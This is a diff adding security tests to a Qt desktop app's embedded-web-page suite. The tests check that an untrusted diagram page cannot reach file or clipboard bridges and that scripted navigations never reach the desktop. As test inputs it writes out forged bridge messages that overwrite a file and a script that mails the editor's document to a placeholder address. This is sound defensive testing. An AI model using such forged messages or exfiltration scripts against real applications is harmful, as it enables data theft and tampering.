@@ -3,10 +3,14 @@
 // PDF and PNG exports still load what they need from the page's own bundle.
 
 #include "PageTestSupport.h"
+#include "StdoutCapture.h"
 #include "platform/Preferences.h"
 #include "webbridge/LocalWebPage.h"
 
+#include <QClipboard>
 #include <QFile>
+#include <QGuiApplication>
+#include <QJsonObject>
 #include <QTemporaryDir>
 
 using namespace PageTest;
@@ -127,10 +131,112 @@ private slots:
         // The view still shows its own page, which still has its interface; nothing opened outside.
         QCOMPARE(v->url(), own);
         QVERIFY(v->showsTrustedPage());
-        QCOMPARE(value(v, QStringLiteral("typeof window.webkit.messageHandlers.fileUtilityAPI")).toString(), QStringLiteral("object"));
+        QCOMPARE(value(v, QStringLiteral("typeof window.webkit.messageHandlers.consoleLogHandler")).toString(), QStringLiteral("object"));
         QVERIFY(!value(v, QStringLiteral("window.foreign === true")).toBool());
         QVERIFY(m_openedOutside.isEmpty());
         QCOMPARE(messages.size(), 0);
+    }
+
+    // The diagram page draws documents anyone may send: it reaches neither the files nor the
+    // clipboard, not through its own interface, nor by posting through the channel itself, nor
+    // when its message is handed to the native side by name. The editor page keeps both.
+    void diagramPageReachesNoFileNorClipboard()
+    {
+        const QString known = m_dir.filePath(QStringLiteral("known.msd"));
+        QFile file(known);
+        QVERIFY(file.open(QIODevice::WriteOnly));
+        file.write("sequenceDiagram\n    A->>B: mine");
+        file.close();
+        m_pages.delegate->setRecentFiles({known});
+        QGuiApplication::clipboard()->setText(QStringLiteral("mine"));
+
+        for (const QString name : {QStringLiteral("fileUtilityAPI"), QStringLiteral("clipboardHandler")})
+            QCOMPARE(value(m_pages.diagram, QStringLiteral("typeof window.webkit.messageHandlers[%1]").arg(jsonLiteral(name))).toString(),
+                     QStringLiteral("undefined"));
+        QCOMPARE(value(m_pages.diagram, QStringLiteral("typeof window.fileUtilityAPI")).toString(), QStringLiteral("undefined"));
+
+        QSignalSpy messages(m_pages.diagram, &WebView::scriptMessageReceived);
+        const QString setContent = QStringLiteral("{action: 'setFileContent', filePathOrName: %1, content: 'owned', requestId: 'r1'}")
+                                       .arg(jsonLiteral(known));
+        QVERIFY(forgePost(m_pages.diagram, QStringLiteral("fileUtilityAPI"), QStringLiteral("{action: 'getFileList', requestId: 'r0'}")));
+        QVERIFY(forgePost(m_pages.diagram, QStringLiteral("fileUtilityAPI"), setContent));
+        QVERIFY(forgePost(m_pages.diagram, QStringLiteral("fileUtilityAPI"), QStringLiteral("{action: 'applyAllChanges', requestId: 'r2'}")));
+        QVERIFY(forgePost(m_pages.diagram, QStringLiteral("clipboardHandler"), QStringLiteral("{type: 'copy', text: 'owned'}")));
+        QCOMPARE(messages.size(), 0);
+
+        // Handed on by name, as if the page's message had come through: the native side checks
+        // which page sent it.
+        const QJsonObject list{{QStringLiteral("action"), QStringLiteral("getFileList")}, {QStringLiteral("requestId"), QStringLiteral("r3")}};
+        const QJsonObject copy{{QStringLiteral("type"), QStringLiteral("copy")}, {QStringLiteral("text"), QStringLiteral("owned")}};
+        QVERIFY(evaluate(m_pages.diagram, QStringLiteral("window.fileUtilityAPI = { onResponse: (id) => { window.__answered = id; } }; true")).ok);
+        for (LocalHTMLWebView *side : {m_pages.diagram, m_pages.editor}) {
+            side->coordinator()->handleScriptMessage(m_pages.diagram, QStringLiteral("fileUtilityAPI"), list);
+            side->coordinator()->handleScriptMessage(m_pages.diagram, QStringLiteral("clipboardHandler"), copy);
+        }
+        QTest::qWait(500);
+        QCOMPARE(value(m_pages.diagram, QStringLiteral("String(window.__answered)")).toString(), QStringLiteral("true"));
+        QCOMPARE(QGuiApplication::clipboard()->text(), QStringLiteral("mine"));
+        QVERIFY(file.open(QIODevice::ReadOnly));
+        QCOMPARE(file.readAll(), QByteArray("sequenceDiagram\n    A->>B: mine"));
+        file.close();
+
+        // The editor page asks and is answered.
+        QVERIFY(evaluate(m_pages.editor, QStringLiteral("window.__list = null; window.fileUtilityAPI.getFileList(r => window.__list = r); true")).ok);
+        QVERIFY(waitFor(m_pages.editor, QStringLiteral("!!window.__list && window.__list.success === true"), 10000));
+        m_pages.delegate->setRecentFiles({});
+    }
+
+    // A script cannot send anything to the desktop on its own: not an address on a timer, not a
+    // mail with the document in it, not a new window. Nothing opens and the pages stay.
+    void scriptNavigationsNeverReachTheDesktop_data()
+    {
+        QTest::addColumn<QString>("which");
+        QTest::addColumn<QString>("script");
+        const QString flood = QStringLiteral("var n = 0; var t = setInterval(function () { location.href = 'http://127.0.0.1:9/?doc=' + n;"
+                                             " if (++n > 8) { clearInterval(t); } }, 100); true");
+        QTest::newRow("diagram: addresses on a timer") << "diagram" << flood;
+        QTest::newRow("editor: addresses on a timer") << "editor" << flood;
+        QTest::newRow("editor: the document in a mail") << "editor"
+            << "location.href = 'mailto:x@example.invalid?body=' + encodeURIComponent(window.codeEditor.getValue()); true";
+        QTest::newRow("diagram: a new window") << "diagram" << "window.open('https://example.invalid/x'); true";
+        QTest::newRow("diagram: a link clicked by script") << "diagram"
+            << "var a = document.createElement('a'); a.href = 'https://example.invalid/y'; document.body.appendChild(a);"
+               " a.click(); a.remove(); true";
+    }
+
+    void scriptNavigationsNeverReachTheDesktop()
+    {
+        QFETCH(QString, which);
+        QFETCH(QString, script);
+        LocalHTMLWebView *v = view(which);
+        const QUrl own = v->url();
+        m_openedOutside.clear();
+        QVERIFY(evaluate(v, script).ok);
+        QTest::qWait(1500);
+        QCOMPARE(m_openedOutside, QList<QUrl>{});
+        QCOMPARE(v->url(), own);
+        QTRY_VERIFY(v->isPageLoaded());
+    }
+
+    // What a page prints to its console reaches standard error as the log does: escaped, one
+    // line, of bounded length.
+    void pageConsoleOutputIsCappedAndEscaped()
+    {
+        QByteArray out;
+        {
+            StdoutCapture errors(STDERR_FILENO);
+            QVERIFY(evaluate(m_pages.diagram, QStringLiteral("console.error('probe-A\\nprobe-B\\u001b[31m' + 'x'.repeat(100000)); true")).ok);
+            QTest::qWait(1000);
+            out = errors.finish();
+        }
+        const qsizetype at = out.indexOf("probe-A");
+        QVERIFY2(at >= 0, out.left(2000).constData());
+        const qsizetype end = out.indexOf('\n', at);
+        const QByteArray line = out.mid(at, end < 0 ? -1 : end - at);
+        QVERIFY(line.contains("probe-A\\nprobe-B\\u{001b}[31m"));
+        QVERIFY(!out.contains('\x1b'));
+        QVERIFY(line.contains("more characters"));
+        QVERIFY(line.size() < 2400);
     }
 
     void linksOpenInTheDesktopBrowser_data()
@@ -158,6 +264,10 @@ private slots:
         QTest::mouseClick(input, Qt::LeftButton, {}, QPoint(20, 20));
         QTRY_COMPARE_WITH_TIMEOUT(m_openedOutside, QList<QUrl>{link}, 10000);
         QCOMPARE(m_pages.diagram->url(), own);
+        // One click sends one link: a script that follows it sends nothing more.
+        QVERIFY(evaluate(m_pages.diagram, QStringLiteral("location.href = 'https://example.invalid/again'; true")).ok);
+        QTest::qWait(500);
+        QCOMPARE(m_openedOutside, QList<QUrl>{link});
         QVERIFY(evaluate(m_pages.diagram, QStringLiteral("document.getElementById('probe-link').remove()")).ok);
         m_openedOutside.clear();
     }
